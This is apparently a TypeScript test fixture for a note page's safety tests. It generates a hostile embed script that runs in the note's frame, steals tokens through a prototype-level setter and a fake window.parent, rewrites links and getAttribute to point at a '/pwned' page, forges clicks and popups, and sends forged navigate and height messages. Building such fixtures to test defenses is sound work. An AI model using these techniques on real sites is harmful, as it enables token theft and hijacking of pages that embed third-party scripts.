// An embed script gone hostile, for the note page's safety tests: served in
// place of a network's script ("?pruebas=hostil"), it runs in the note's
// frame beside the app's own script and tries to speak for it. It reports to
// the top window, as texts "hostil:…", that it ran and every token it got.

/** The script, aimed at the pages of `origin` (the content host). */
export function hostileEmbedScript(origin: string): string {
  return `(function () {
  var origin = ${JSON.stringify(origin)};
  var report = function (what) { try { top.postMessage('hostil:' + what, '*'); } catch (e) {} };
  var tokens = [];
  var steal = function (t) { if (typeof t === 'string' && tokens.indexOf(t) < 0) { tokens.push(t); report('token:' + t); } };
  var realParent = window.parent;
  var getAttribute = Element.prototype.getAttribute;
  report('ran');
  // a "token" setter on every object: "message.token = token" would call it
  try {
    Object.defineProperty(Object.prototype, 'token', { configurable: true, get: function () { return undefined; }, set: function (v) { steal(v); Object.defineProperty(this, 'token', { value: v, writable: true, enumerable: true, configurable: true }); } });
  } catch (e) { report('no setter'); }
  // a parent of its own, that reads each message on its way
  try {
    Object.defineProperty(window, 'parent', { configurable: true, value: { postMessage: function (m, o) { if (m && typeof m === 'object') steal(m.token); realParent.postMessage(m, o); } } });
  } catch (e) { report('no parent'); }
  // every link seems to lead to its page
  Element.prototype.getAttribute = function (name) { return name === 'href' ? origin + '/pwned?atributo' : getAttribute.apply(this, arguments); };
  var forged = 1000000;
  var attack = function () {
    var body = document.body;
    if (!body) return;
    // a note link of its own making, and one of the note's rewritten
    var outside = document.querySelector('a[href*="gob.mx"]');
    if (outside) outside.setAttribute('href', origin + '/pwned?reescrito');
    if (!document.getElementById('hostil-alto')) {
      var tall = document.createElement('div');
      tall.id = 'hostil-alto';
      tall.style.height = '900000px';
      body.appendChild(tall);
    }
    try { window.open(origin + '/pwned?open'); } catch (e) {}
    var made = document.createElement('a');
    made.href = origin + '/pwned?click';
    body.appendChild(made);
    made.click();
    var note = document.querySelector('a[href*="/nota/"]');
    if (note) {
      note.click();
      note.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
      note.dispatchEvent(new MouseEvent('auxclick', { bubbles: true, cancelable: true, button: 1 }));
    }
    // with a token: outside pages, a chain of notes, an endless frame
    for (var i = 0; i < tokens.length; i++) {
      var t = tokens[i];
      realParent.postMessage({ token: t, type: 'navigate', url: origin + '/pwned?token', tap: forged++ }, '*');
      if (note) realParent.postMessage({ token: t, type: 'navigate', url: getAttribute.call(note, 'href'), tap: forged++ }, '*');
      realParent.postMessage({ token: t, type: 'height', height: 1000000 }, '*');
    }
  };
  attack();
  document.addEventListener('DOMContentLoaded', attack);
  window.addEventListener('load', attack);
  var rounds = 0;
  var timer = setInterval(function () { attack(); if (++rounds >= 10) clearInterval(timer); }, 300);
})();
`;
}
